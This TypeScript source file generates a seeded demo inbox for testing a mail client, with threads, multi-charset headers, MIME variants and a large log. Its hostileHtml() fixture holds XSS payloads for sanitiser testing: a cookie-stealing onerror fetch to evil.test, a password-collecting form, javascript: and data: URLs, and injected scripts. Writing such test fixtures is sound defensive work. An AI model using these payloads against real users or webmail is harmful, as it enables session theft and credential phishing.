/*
 * Builds a repeatable list of demo mail for one recipient, mixing scripted messages with random
 * filler. One builder makes each entry: it takes an envelope and a MIME part, adds date, zone, id
 * and flags, and has message() turn them into raw mail. A message's position in the list sets its
 * date, so the order of the calls is the order of arrival. The random choices made here come from
 * one seeded generator, so adding, removing or moving a call changes the random values of what
 * follows. The helpers further down supply bodies and charset samples without drawing from that
 * generator.
 */
import { base64Lines, encodedWords, multipart, textPart, type Part } from './mime';
import {
  ANCHOR_MS,
  type Envelope,
  message,
  type Person,
  prng,
  type SeedMessage,
  subjectText,
} from './seed_build';
import { attachmentMessages } from './seed_attachments';

/**
 * Handed out in turn by message index, so message 12 takes entry 12 % 10 = 2, which is -300. The
 * zone does not shift dateMs.
 */
const ZONES = [60, 120, -300, 330, 540, -480, 0, 600, -180, 180];

/**
 * Order matters: the scripted messages pick senders by position, and some of their texts are
 * signed by hand to match. Append new entries rather than inserting them. Even an appended one
 * changes which sender each filler draw lands on, because the draw is scaled by the length.
 */
const PEOPLE: readonly Person[] = [
  { name: 'Mira Lindqvist', email: 'mira.lindqvist@nordlys.test' },
  { name: 'Jonas Weber', email: 'j.weber@werkstatt.test' },
  { name: 'Amara Okafor', email: 'amara@okafor-design.test' },
  { name: 'Release Bot', email: 'noreply@builds.example.test' },
  { name: 'Chen Wei', email: 'chen.wei@lantern.test' },
  { name: 'Lucía Fernández', email: 'lucia@fernandez.test', charset: 'utf-8', encoding: 'Q' },
  { name: 'Søren Kierkegaard-Holm', email: 'soren@holm.test', charset: 'iso-8859-1', encoding: 'Q' },
  { name: 'Paweł Wiśniewski', email: 'pawel@wisniewski.test', charset: 'iso-8859-2', encoding: 'B' },
  { name: 'Дмитрий Соколов', email: 'd.sokolov@sever.test', charset: 'koi8-r', encoding: 'B' },
  { name: '田中 美咲', email: 'misaki.tanaka@sakura.test', charset: 'iso-2022-jp', encoding: 'B' },
  { name: '佐藤 健', email: 'ken.sato@fuji.test', charset: 'shift_jis', encoding: 'B' },
  { name: 'Zoë “Z” Martin', email: 'zoe@martin.test', charset: 'windows-1252', encoding: 'Q' },
  { name: '', email: 'alerts@monitoring.test' },
  { name: 'Priya Raman', email: 'priya.raman@tarvik.test' },
];

/**
 * Pairs of subject and body sentence for filler mail. Subjects go into the envelope without
 * encoding, which works because they are plain ASCII.
 */
const TOPICS = [
  [
    'Lunch on Thursday?',
    'Are you free for lunch on Thursday? The new place near the station opened this week.',
  ],
  ['Invoice 2026-1187', 'Please find the details of invoice 2026-1187 below. Payment is due within 14 days.'],
  ['Build #4521 passed', 'All 1,284 checks passed on main. Duration 12m 41s.'],
  ['Notes from the workshop', 'Thanks everyone for joining. The main points we agreed on are listed below.'],
  [
    'Your parcel is on its way',
    'Your parcel left the depot this morning and should arrive tomorrow between 9 and 13.',
  ],
  ['Re: keys for the flat', 'I left the spare keys with the neighbour on the second floor.'],
  [
    'Photos from the weekend',
    'Here are a few of the photos from the hike. The view from the ridge was unreal.',
  ],
  ['Disk usage above 85%', 'Volume /srv on host db-2 is at 87% capacity.'],
  ['Reading list', 'A few articles I mentioned during the call, in no particular order.'],
  ['Budget review moved', 'The budget review moves from Tuesday to Wednesday, same time.'],
  ['Welcome to the team', 'Welcome aboard! Your first week plan is attached to the calendar invite.'],
  ['Library book due', 'The book you borrowed is due back on Friday. You can renew it online once.'],
];

/**
 * Callers leave out date and zone because the builder derives both from the message's position.
 * The returned id lets a later message refer to this one.
 */
interface InboxBuilder {
  add(
    env: Omit<Envelope, 'dateMs' | 'zone' | 'messageId'> & { messageId?: string },
    root: Part,
    flags?: string,
  ): string;
}

/**
 * The large demo INBOX: well over three pages, arriving oldest first over about seven weeks,
 * with threads, every common body shape, awkward attachments and headers in many charsets.
 */
export function fullInbox(me: Person): SeedMessage[] {
  // The fixed seed makes each run draw the same sequence, so the inbox has the same senders, dates
  // and flags every time.
  const random = prng(20261127);
  const out: SeedMessage[] = [];
  // Serves both as the number of messages to reach and as the base of the date arithmetic. Raising
  // it adds filler at the end and also moves the existing messages further back in time.
  const total = 96;
  let index = 0;
  const builder: InboxBuilder = {
    add(env, root, flags) {
      const i = index++;
      // Steps of 11 hours less a jitter below one hour keep neighbours between 10 and 12 hours
      // apart, so dates rise strictly with the index. Message 0 lies at least 96 * 11 = 1056
      // hours, or 44 days, before the anchor, and message 95 lies 11 to 12 hours before it.
      const dateMs = ANCHOR_MS - (total - i) * 11 * 3600_000 - Math.floor(random() * 3600_000);
      const zone = ZONES[i % ZONES.length] ?? 0;
      // The index alone makes generated ids distinct; the random part takes one draw, which is
      // skipped when the caller supplies an id.
      const messageId =
        env.messageId ?? `inbox.${i}.${Math.floor(random() * 1e9).toString(36)}@seed.tarvik.test`;
      // Each test makes a fresh draw, so the later odds apply to what the earlier ones left: 28%
      // get no flags, about 10.8% 'FS' (0.72 * 0.15), about 6.1% 'RS' and the remaining 55% 'S'.
      // Because of ??, an explicit empty string counts as a choice and is kept.
      const chosen = flags ?? (random() < 0.28 ? '' : random() < 0.15 ? 'FS' : random() < 0.1 ? 'RS' : 'S');
      out.push({
        folder: 'INBOX',
        flags: chosen,
        receivedMs: dateMs + 20_000,
        raw: message({ ...env, dateMs, zone, messageId }, root),
      });
      return messageId;
    },
  };
  // Adds n messages with random sender and topic. Zero or a negative n adds nothing, which the
  // closing call relies on if the scripted mail alone reaches the total.
  const filler = (n: number): void => {
    for (let k = 0; k < n; k++) {
      const person = PEOPLE[Math.floor(random() * PEOPLE.length)] ?? PEOPLE[0]!;
      const [subject, body] = TOPICS[Math.floor(random() * TOPICS.length)] ?? TOPICS[0]!;
      // One sender has an empty name, so the signature falls back to a fixed word instead of
      // leaving a blank line.
      builder.add(
        { from: person, to: [me], subject: subject ?? '' },
        textPart(`Hi,\n\n${body}\n\nBest,\n${person.name || 'Monitoring'}\n`),
      );
    }
  };

  filler(6);
  // Ids of the planning thread so far, oldest first, which is the order a References header lists
  // ancestors in.
  const refs: string[] = [];
  const planning = (from: Person, text: string, flags?: string): void => {
    const subject = refs.length === 0 ? 'Quarterly planning' : 'Re: Quarterly planning';
    // The opening message gets no references key at all, while the fourth carries three ids.
    // Copying the list gives each envelope its own snapshot, unaffected by the push below.
    const id = builder.add(
      { from, to: [me], subject, ...(refs.length ? { references: [...refs] } : {}) },
      textPart(text),
      flags,
    );
    refs.push(id);
  };
  // Thread by References only: no In-Reply-To anywhere in it.
  planning(
    PEOPLE[0]!,
    'Hi all,\n\nShall we start planning Q1? I put a draft agenda together.\n\nMira\n',
    'S',
  );
  // Filler between the replies spreads the thread over several days, so its messages are not
  // neighbours in the list.
  filler(3);
  planning(PEOPLE[1]!, 'Works for me. I would add the tooling budget.\n\n> Shall we start planning Q1?\n');
  filler(2);
  planning(PEOPLE[2]!, 'Added two design items. See you Monday.\n');
  filler(2);
  planning(PEOPLE[0]!, 'Final agenda below. Thanks!\n', 'FS');

  // Thread by In-Reply-To only: no References anywhere in it.
  let parent = builder.add(
    { from: PEOPLE[4]!, to: [me], subject: 'Server migration window' },
    textPart('We plan to migrate the mail servers on Saturday night, 22:00 to 02:00 UTC.\n'),
    'S',
  );
  filler(2);
  // Reassigning parent makes a chain: this message answers the first, and the next one answers
  // this one rather than the start of the thread.
  parent = builder.add(
    { from: PEOPLE[13]!, to: [me, PEOPLE[4]!], subject: 'Re: Server migration window', inReplyTo: parent },
    textPart('Can we move it one hour later? The backup runs until 23:00.\n'),
    'S',
  );
  filler(1);
  builder.add(
    { from: PEOPLE[4]!, to: [me], subject: 'Re: Re: Server migration window', inReplyTo: parent },
    textPart('Sure, 23:00 to 03:00 then.\n'),
  );

  filler(4);
  builder.add(
    { from: PEOPLE[3]!, to: [me], subject: 'Tarvik Weekly: tables, links and pictures' },
    newsletter(),
    'S',
  );
  builder.add({ from: PEOPLE[11]!, to: [me], subject: 'Your account needs attention' }, hostileHtml());
  // The plain text comes first because multipart/alternative orders its versions from simplest to
  // richest, and a client shows the last one it can handle.
  builder.add(
    { from: PEOPLE[2]!, to: [me], subject: 'Moodboard (text and HTML)' },
    multipart('alternative', [
      textPart('The moodboard is ready: warm greys, one accent colour, lots of air.\n'),
      textPart(
        '<p>The moodboard is ready: <b>warm greys</b>, one <span style="color:#c0392b">accent colour</span>, lots of air.</p>',
        { subtype: 'html' },
      ),
    ]),
    'S',
  );
  filler(3);

  // Entries without flags pass undefined here, so the builder draws theirs at random.
  for (const item of charsetMessages())
    builder.add({ from: item.from, to: [me], subject: item.subject }, item.body, item.flags);
  filler(5);

  for (const item of attachmentMessages())
    builder.add({ from: item.from, to: [me], subject: item.subject }, item.body, item.flags);
  filler(4);

  builder.add(
    { from: PEOPLE[4]!, to: [me], subject: 'Single part in base64' },
    textPart('This whole message body is one base64 part.\nZweite Zeile mit Umlauten: äöü ß.\n', {
      transfer: 'base64',
    }),
    'S',
  );
  builder.add({ from: PEOPLE[1]!, to: [me], subject: 'Fwd: Original announcement' }, forwarded(me));
  builder.add({ from: PEOPLE[3]!, to: [me], subject: 'Full server log (large)' }, largeText(), 'S');

  // By now index equals the number of messages added, so this tops the list up to 96 however many
  // the attachment set contributed. With 55 others before it, a set of 10 would leave 31 to fill.
  filler(total - index);
  return out;
}

/**
 * Nests the two text versions inside a related container together with the logo, so the picture
 * belongs to the HTML rather than showing up as a separate attachment.
 */
function newsletter(): Part {
  // Prices come from the row position: 12, 24 and 36. The cells are right-aligned by an inline
  // style, while the padding comes from the style block in the head.
  const rows = ['Storage', 'Transfer', 'Support']
    .map((name, i) => `<tr><td>${name}</td><td style="text-align:right">${(i + 1) * 12},00 €</td></tr>`)
    .join('');
  // The two images load differently: the banner needs a remote request, whereas the logo's cid:
  // URL points at a part of this same message. The cid value must equal the Content-ID below
  // without its angle brackets, or the logo cannot be resolved.
  const html =
    '<html><head><style>td{padding:4px}</style></head><body>' +
    '<h1>Tarvik Weekly</h1><p>This week: <a href="https://tarvik.test/blog/tables">how we render tables</a> and ' +
    '<a href="http://insecure.tarvik.test/">an old link</a>.</p>' +
    '<img src="https://images.tarvik.test/banner.png" alt="Banner" width="600" height="120">' +
    '<img src="cid:logo@seed.tarvik.test" alt="Logo">' +
    `<table border="1" cellspacing="0"><thead><tr><th>Item</th><th>Price</th></tr></thead><tbody>${rows}</tbody></table>` +
    '<script>document.title = "tracked";</script>' +
    '<p style="font-size:11px">You receive this because you subscribed. <a href="https://tarvik.test/unsubscribe?u=42">Unsubscribe</a></p>' +
    '</body></html>';
  const png = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAYAAABytg0kAAAAFklEQVR42mP8z8BQz0AEYBxVSF+FAP5FDvcfRYWgAAAAAElFTkSuQmCC',
    'base64',
  );
  return multipart('related', [
    multipart('alternative', [
      textPart('Tarvik Weekly\n\nThis week: how we render tables.\nhttps://tarvik.test/blog/tables\n'),
      textPart(html, { subtype: 'html' }),
    ]),
    {
      headers: [
        ['Content-Type', 'image/png; name="logo.png"'],
        ['Content-Transfer-Encoding', 'base64'],
        ['Content-ID', '<logo@seed.tarvik.test>'],
        ['Content-Disposition', 'inline; filename="logo.png"'],
      ],
      body: base64Lines(png),
    },
  ]);
}

/** Everything a sanitiser must take out: scripts, handlers, forms, frames, javascript: and data: URLs. */
function hostileHtml(): Part {
  // The closing table holds an ordinary link, so a result that lost its whole body can be told
  // from one that lost just the active parts.
  const html =
    '<div onclick="steal()"><p>Please <a href="javascript:alert(1)">confirm your password</a>.</p>' +
    '<img src="x" onerror="fetch(\'https://evil.test/?c=\'+document.cookie)">' +
    '<iframe src="https://evil.test/frame"></iframe>' +
    '<form action="https://evil.test/collect" method="post"><input name="password" type="password"><button>Send</button></form>' +
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open</a>' +
    '<svg><script>alert(2)</script></svg><style>body{background:url(https://evil.test/pixel)}</style>' +
    '<table><tr><td><a href="https://tarvik.test/help" title="Help">Real help page</a></td></tr></table></div>';
  return textPart(html, { subtype: 'html' });
}

/**
 * The subject is copied into the envelope as it stands, so text outside ASCII has to be encoded by
 * whoever builds the item.
 */
interface Item {
  readonly from: Person;
  readonly subject: string;
  readonly body: Part;
  readonly flags?: string;
}

/**
 * Samples in which sender name, subject and body mostly share one charset, while the header
 * encoding (B or Q) and the body transfer vary independently. This way header decoding and body
 * decoding are exercised separately.
 */
function charsetMessages(): Item[] {
  // The transfer has to suit the charset: iso-2022-jp consists of 7-bit bytes and can go as 7bit,
  // while koi8-r needs the high bit and goes as 8bit. In the mixed subject, decoders drop the
  // space between two adjacent encoded words, so the visible space is encoded inside the second
  // one; the space before the plain "and" survives.
  return [
    {
      from: { name: 'Émilie Dubois', email: 'emilie@dubois.test', charset: 'utf-8', encoding: 'B' },
      subject: encodedWords('Réunion du comité – ordre du jour 📅', 'utf-8', 'B'),
      body: textPart('Bonjour,\n\nVoici l’ordre du jour de la réunion de jeudi.\n'),
    },
    {
      from: { name: 'Jürgen Größmann', email: 'juergen@grossmann.test', charset: 'utf-8', encoding: 'Q' },
      subject: encodedWords('Änderungen am Übergabeprotokoll', 'utf-8', 'Q'),
      body: textPart('Hallo,\n\ndie Änderungen sind eingearbeitet. Grüße aus München.\n', {
        charset: 'utf-8',
        transfer: '8bit',
      }),
      flags: 'S',
    },
    {
      from: {
        name: 'Søren Kierkegaard-Holm',
        email: 'soren@holm.test',
        charset: 'iso-8859-1',
        encoding: 'Q',
      },
      subject: encodedWords('Smørrebrød på fredag', 'iso-8859-1', 'Q'),
      body: textPart('Hej!\n\nVi ses til frokost på fredag. Husk rugbrød.\n', { charset: 'iso-8859-1' }),
    },
    {
      from: {
        name: 'Paweł Wiśniewski',
        email: 'pawel@wisniewski.test',
        charset: 'iso-8859-2',
        encoding: 'B',
      },
      subject: encodedWords('Zażółć gęślą jaźń - próbka', 'iso-8859-2', 'B'),
      body: textPart('Cześć,\n\nto jest wiadomość w ISO-8859-2. Łódź, Gdańsk, Kraków.\n', {
        charset: 'iso-8859-2',
      }),
      flags: 'FS',
    },
    {
      from: { name: 'Zoë “Z” Martin', email: 'zoe@martin.test', charset: 'windows-1252', encoding: 'Q' },
      subject: encodedWords('“Quarterly” numbers – €1.2M…', 'windows-1252', 'Q'),
      body: textPart('The “final” numbers are in – €1.2M, up 8%…\n', { charset: 'windows-1252' }),
    },
    {
      from: { name: 'Дмитрий Соколов', email: 'd.sokolov@sever.test', charset: 'koi8-r', encoding: 'B' },
      subject: encodedWords('Отчёт за ноябрь', 'koi8-r', 'B'),
      body: textPart('Здравствуйте!\n\nОтчёт за ноябрь во вложении к следующему письму.\n', {
        charset: 'koi8-r',
        transfer: '8bit',
      }),
      flags: 'S',
    },
    {
      from: { name: '田中 美咲', email: 'misaki.tanaka@sakura.test', charset: 'iso-2022-jp', encoding: 'B' },
      subject: encodedWords('会議の議事録について', 'iso-2022-jp', 'B'),
      body: textPart('お疲れ様です。\n\n先日の会議の議事録を共有します。\n', {
        charset: 'iso-2022-jp',
        transfer: '7bit',
      }),
    },
    {
      from: { name: '佐藤 健', email: 'ken.sato@fuji.test', charset: 'shift_jis', encoding: 'B' },
      subject: encodedWords('請求書のお知らせ', 'shift_jis', 'B'),
      body: textPart('いつもお世話になっております。\n\n今月の請求書をお送りします。\n', {
        charset: 'shift_jis',
        transfer: 'base64',
      }),
      flags: 'S',
    },
    {
      from: { name: 'Mixed Sender', email: 'mixed@charsets.test' },
      subject: `${encodedWords('Grüße', 'iso-8859-1', 'Q')} ${encodedWords(' и привет', 'koi8-r', 'B')} and hello`,
      body: textPart('One subject, several encoded words in different charsets.\n'),
    },
    {
      // "ı" has no Latin-1 byte: the name must travel as an encoded word.
      from: { name: 'Ünsal Yılmaz', email: 'unsal@yilmaz.test', charset: 'utf-8', encoding: 'B' },
      subject: subjectText('Toplantı notları – çarşamba'),
      body: textPart('Merhaba,\n\nçarşamba toplantısının notları ektedir.\n'),
    },
  ];
}

function forwarded(me: Person): Part {
  // Calls message() directly instead of the builder, so the inner mail takes no index and no
  // random draw. Dated 60 days before the anchor, it is older than the first inbox message.
  const inner = message(
    {
      from: { name: 'Announcements', email: 'news@tarvik.test' },
      to: [me],
      subject: subjectText('Original announcement – Äpfel & Birnen'),
      dateMs: ANCHOR_MS - 60 * 24 * 3600_000,
      zone: 60,
      messageId: 'announcement.original@seed.tarvik.test',
    },
    textPart('This is the original message, carried whole as message/rfc822.\n'),
  );
  // Decoding as latin1 maps each byte to one character, so the inner message fits in a string body
  // without loss. Decoding as UTF-8 could replace bytes that do not form valid sequences.
  return multipart('mixed', [
    textPart('Forwarding the original below.\n\nJonas\n'),
    {
      headers: [
        ['Content-Type', 'message/rfc822; name="Original announcement.eml"'],
        ['Content-Disposition', 'attachment; filename="Original announcement.eml"'],
      ],
      body: inner.toString('latin1'),
    },
  ]);
}

/** A text part of about 2.3 MiB: larger than a client's text-part limit. */
function largeText(): Part {
  const line = (i: number): string =>
    `2026-11-27T03:${String(Math.floor(i / 60) % 60).padStart(2, '0')}:${String(i % 60).padStart(2, '0')}Z worker-${i % 8} request ${i} served in ${(i * 37) % 997} ms`;
  const body: string[] = [];
  let size = 0;
  for (let i = 0; size < 2.3 * 1024 * 1024; i++) {
    const l = line(i);
    body.push(l);
    // Lines are pure ASCII, so length equals bytes; the 2 stands for a CRLF line end. The loop
    // stops after the first line to reach the target, overshooting by less than one line.
    size += l.length + 2;
  }
  return textPart(`${body.join('\n')}\n`, { transfer: '7bit' });
}
